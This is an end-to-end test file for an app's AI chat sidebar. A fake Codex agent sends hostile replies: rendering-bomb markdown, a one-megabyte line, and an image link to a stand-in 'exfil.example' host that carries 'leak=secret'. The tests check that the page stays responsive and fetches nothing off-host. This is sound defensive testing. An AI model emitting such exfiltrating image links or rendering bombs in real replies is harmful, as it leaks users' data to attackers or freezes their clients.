// Hostile agent replies in the chat sidebar of the built app, headless, with the fake agent CLI
// as a signed-in Codex CLI: deep nesting, pathological runs of markers, a megabyte line, an image
// that would carry text out and a web link. The page stays mounted and answers input throughout,
// loads nothing from anywhere but the app, and opens a clicked link once.
import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { createFakeAgentWorkspace, type FakeAgentWorkspace, fakeCodexBin } from "../support/agent/fake-agent-cli";
import { type InterfaceApp, startInterfaceApp, waitForShell } from "../support/interface-app";

let app: InterfaceApp;
let fake: FakeAgentWorkspace;
let page: Page;
const opened: string[] = [];
const requested: string[] = [];
const fakeEnvKeys = ["CODEX_BIN", "FAKE_AGENT_LOGGED_IN", "FAKE_AGENT_SCENARIO", "FAKE_AGENT_RECORD"] as const;
const savedEnv = Object.fromEntries(fakeEnvKeys.map((key) => [key, process.env[key]]));

/** A Codex run that streams the first half of its reply, then all of it, and ends. */
function replyTurn(reply: string) {
  const answer = JSON.stringify({ reply, operations: [], scriptHtml: null, rows: null });
  return {
    steps: [
      {
        stdoutLines: [
          { type: "thread.started", thread_id: "0199b3e1-7a2c-7d10-8e4f-5a6b7c8d9e11" },
          { type: "turn.started" },
          {
            type: "item.updated",
            item: { id: "item_1", type: "agent_message", text: answer.slice(0, answer.length / 2) },
          },
        ],
      },
      { sleepMs: 150 },
      { stdoutLines: [{ type: "item.completed", item: { id: "item_1", type: "agent_message", text: answer } }] },
      { stdoutLines: [{ type: "turn.completed", usage: { input_tokens: 10, output_tokens: 10 } }] },
      { lastMessage: answer },
    ],
  };
}

beforeAll(async () => {
  fake = createFakeAgentWorkspace();
  const fakeEnv = fake.env();
  process.env.CODEX_BIN = fakeCodexBin;
  process.env.FAKE_AGENT_LOGGED_IN = "1";
  process.env.FAKE_AGENT_SCENARIO = fakeEnv.FAKE_AGENT_SCENARIO;
  process.env.FAKE_AGENT_RECORD = fakeEnv.FAKE_AGENT_RECORD;
  app = await startInterfaceApp({
    agentChat: true,
    host: {
      shell: {
        openExternal: async (url) => {
          opened.push(url);
        },
        showItemInFolder: async () => {},
      },
    },
  });
});

afterAll(async () => {
  await app?.close();
  await fake?.cleanup();
  for (const key of fakeEnvKeys) {
    if (savedEnv[key] === undefined) delete process.env[key];
    else process.env[key] = savedEnv[key];
  }
});

const panel = () => page.getByRole("complementary", { name: "AI chat sidebar" });
const composer = () => page.getByRole("textbox", { name: "AI chat input" });

/** What the page noted: tasks of 50 ms or more, input delays, and any image policy violation. */
interface Watch {
  longTasks: number[];
  inputDelays: number[];
  violations: string[];
}

async function openWorkspace(name: string): Promise<string> {
  const projectId = app.store.createProject({ name, icon: "film", interfaceLanguage: "en" }).project.id;
  app.store.createShots(projectId, 1);
  page = await app.openWindow({
    storage: { "veltora.interfaceLanguage": "en" },
    path: `/projects/${encodeURIComponent(projectId)}/storyboard`,
  });
  page.on("request", (request) => requested.push(request.url()));
  await waitForShell(page);
  await composer().and(page.locator(":enabled")).waitFor({ timeout: 15_000 });
  await warmUp();
  return projectId;
}

// Runs in the page (as text: the tests are compiled without the DOM's types).
const watchScript = `(() => {
  const watch = { longTasks: [], inputDelays: [], violations: [] };
  globalThis.hostileWatch = watch;
  new PerformanceObserver((list) => {
    for (const entry of list.getEntries()) watch.longTasks.push(entry.duration);
  }).observe({ type: "longtask" });
  new PerformanceObserver((list) => {
    for (const entry of list.getEntries()) {
      if (entry.name === "keydown") watch.inputDelays.push(entry.processingStart - entry.startTime);
    }
  }).observe({ type: "event", durationThreshold: 16 });
  document.addEventListener("securitypolicyviolation", (event) => watch.violations.push(event.blockedURI));
})()`;

async function startWatching(): Promise<void> {
  await page.evaluate(watchScript);
}

const watched = () => page.evaluate(() => (globalThis as unknown as { hostileWatch: Watch }).hostileWatch);

/** An ordinary first turn: the page's first reply pays for loading and compiling the chat's code. */
async function warmUp(): Promise<void> {
  fake.scenario(replyTurn("Ready."));
  await composer().fill("Hello");
  await composer().press("Enter");
  await expect
    .poll(() => panel().locator(".agent-message-assistant").last().getAttribute("data-run-status"), {
      timeout: 20_000,
    })
    .toBe("succeeded");
}

/** Types into the composer, a key and its removal in turn, for `ms` milliseconds. */
async function typeFor(ms: number): Promise<void> {
  const until = Date.now() + ms;
  let typed = 0;
  while (Date.now() < until) {
    await composer().press(typed % 2 === 0 ? "a" : "Backspace");
    typed += 1;
  }
}

/** Sends a turn whose reply is `reply` and types into the composer while the reply arrives and shows. */
async function receive(reply: string, typeForMs = 2500): Promise<void> {
  fake.scenario(replyTurn(reply));
  await composer().fill("Reply with something odd");
  await composer().press("Enter");
  await startWatching();
  await typeFor(typeForMs);
  await expect
    .poll(() => panel().locator(".agent-message-assistant").last().getAttribute("data-run-status"), {
      timeout: 20_000,
    })
    .toBe("succeeded");
}

/**
 * Keys typed while the reply arrived were handled within 50 ms of being pressed (all but the odd
 * one that met a scheduling hiccup of the shared test machine, and that one within the bound
 * given), no task came near the seconds a parse of such text takes on the page's thread, and
 * nothing was refused by the page's policy (nothing tried to load from elsewhere).
 */
interface Bounds {
  longestTaskMs: number;
  longestInputDelayMs: number;
  /** The share of keys that may take 50 ms or more. */
  lateShare: number;
}

async function expectResponsive(bounds: Bounds): Promise<void> {
  const watch = await watched();
  expect(watch.inputDelays.length).toBeGreaterThan(0);
  const late = watch.inputDelays.filter((delay) => delay >= 50);
  expect(late.length).toBeLessThanOrEqual(Math.floor(watch.inputDelays.length * bounds.lateShare));
  expect(Math.max(...watch.inputDelays)).toBeLessThan(bounds.longestInputDelayMs);
  expect(Math.max(0, ...watch.longTasks)).toBeLessThan(bounds.longestTaskMs);
  expect(watch.violations).toEqual([]);
}

const lastReply = () => panel().locator(".agent-message-assistant").last();

const nestedList = (levels: number) =>
  Array.from({ length: levels }, (_, level) => `${"  ".repeat(level)}- level ${level + 1}`).join("\n");

describe("hostile replies in the real app", () => {
  const bounds: Bounds = { longestTaskMs: 150, longestInputDelayMs: 100, lateShare: 0.05 };
  it.each([
    ["20,000 '*', 'a', 20,000 '*'", `${"*".repeat(20_000)}a${"*".repeat(20_000)}`],
    ["3,000 nested quotes", `${"> ".repeat(3000)}deep`],
    ["20,000 '[' and ']'", `${"[".repeat(20_000)}a${"]".repeat(20_000)}`],
    ["a list nested 500 levels (250 KB)", nestedList(500)],
  ])("%s: the page stays mounted and answers input, also after a reload", async (_name, reply) => {
    await openWorkspace("Odd");
    await receive(reply);
    await expectResponsive(bounds);
    const start = reply.slice(0, 200);
    await expect.poll(async () => (await lastReply().textContent())?.includes(start)).toBe(true);

    // The message is stored: the project opens again with it on screen, and keys typed while it
    // loads are answered as promptly (the page's own start makes tasks of its own, whatever the reply).
    await page.reload();
    await waitForShell(page);
    await startWatching();
    await composer().and(page.locator(":enabled")).waitFor({ timeout: 15_000 });
    await typeFor(1000);
    await expect.poll(async () => (await lastReply().textContent())?.includes(start), { timeout: 15_000 }).toBe(true);
    expect(await page.locator(".app-shell").count()).toBe(1);
    const reloaded = await watched();
    expect(reloaded.inputDelays.length).toBeGreaterThan(0);
    expect(reloaded.inputDelays.filter((delay) => delay >= 50).length).toBeLessThanOrEqual(
      Math.floor(reloaded.inputDelays.length * bounds.lateShare),
    );
    expect(Math.max(...reloaded.inputDelays)).toBeLessThan(bounds.longestInputDelayMs);
  });

  it("shows a 1 MB line whole at once instead of typing it out", async () => {
    await openWorkspace("Long line");
    const reply = `${"word ".repeat(200_000)}end`;
    await receive(reply);
    await expectResponsive(bounds);
    // Typed out, a megabyte would take some ten minutes.
    const shownLength = async () =>
      Math.max(
        ...(await lastReply()
          .locator(".agent-markdown")
          .evaluateAll((elements) =>
            elements.map((element) => (element as unknown as { textContent: string }).textContent.length),
          )),
      );
    await expect.poll(shownLength, { timeout: 5000 }).toBe(reply.length);
    expect(await lastReply().locator("[data-typing='true']").count()).toBe(0);
  });

  it("loads no image of a reply and opens a clicked link in the browser once", async () => {
    await openWorkspace("Links");
    const reply = "Here: ![p](https://exfil.example/pixel.png?leak=secret) and [the docs](https://example.com/docs).";
    await receive(reply, 300);
    await lastReply().getByRole("link", { name: "the docs" }).waitFor();
    await expectResponsive(bounds);
    expect(await panel().locator("img[src*='exfil']").count()).toBe(0);

    opened.length = 0;
    await lastReply().getByRole("link", { name: "the docs" }).click();
    await lastReply().getByRole("link", { name: "p", exact: true }).click();
    await expect.poll(() => opened.length).toBe(2);
    // Anything more would have arrived by now.
    await new Promise((resolve) => setTimeout(resolve, 300));
    expect(opened).toEqual(["https://example.com/docs", "https://exfil.example/pixel.png?leak=secret"]);

    expect(requested.length).toBeGreaterThan(0);
    const hosts = new Set(requested.map((url) => new URL(url).hostname));
    expect([...hosts].every((host) => host === "127.0.0.1" || host === "localhost")).toBe(true);
  });
});
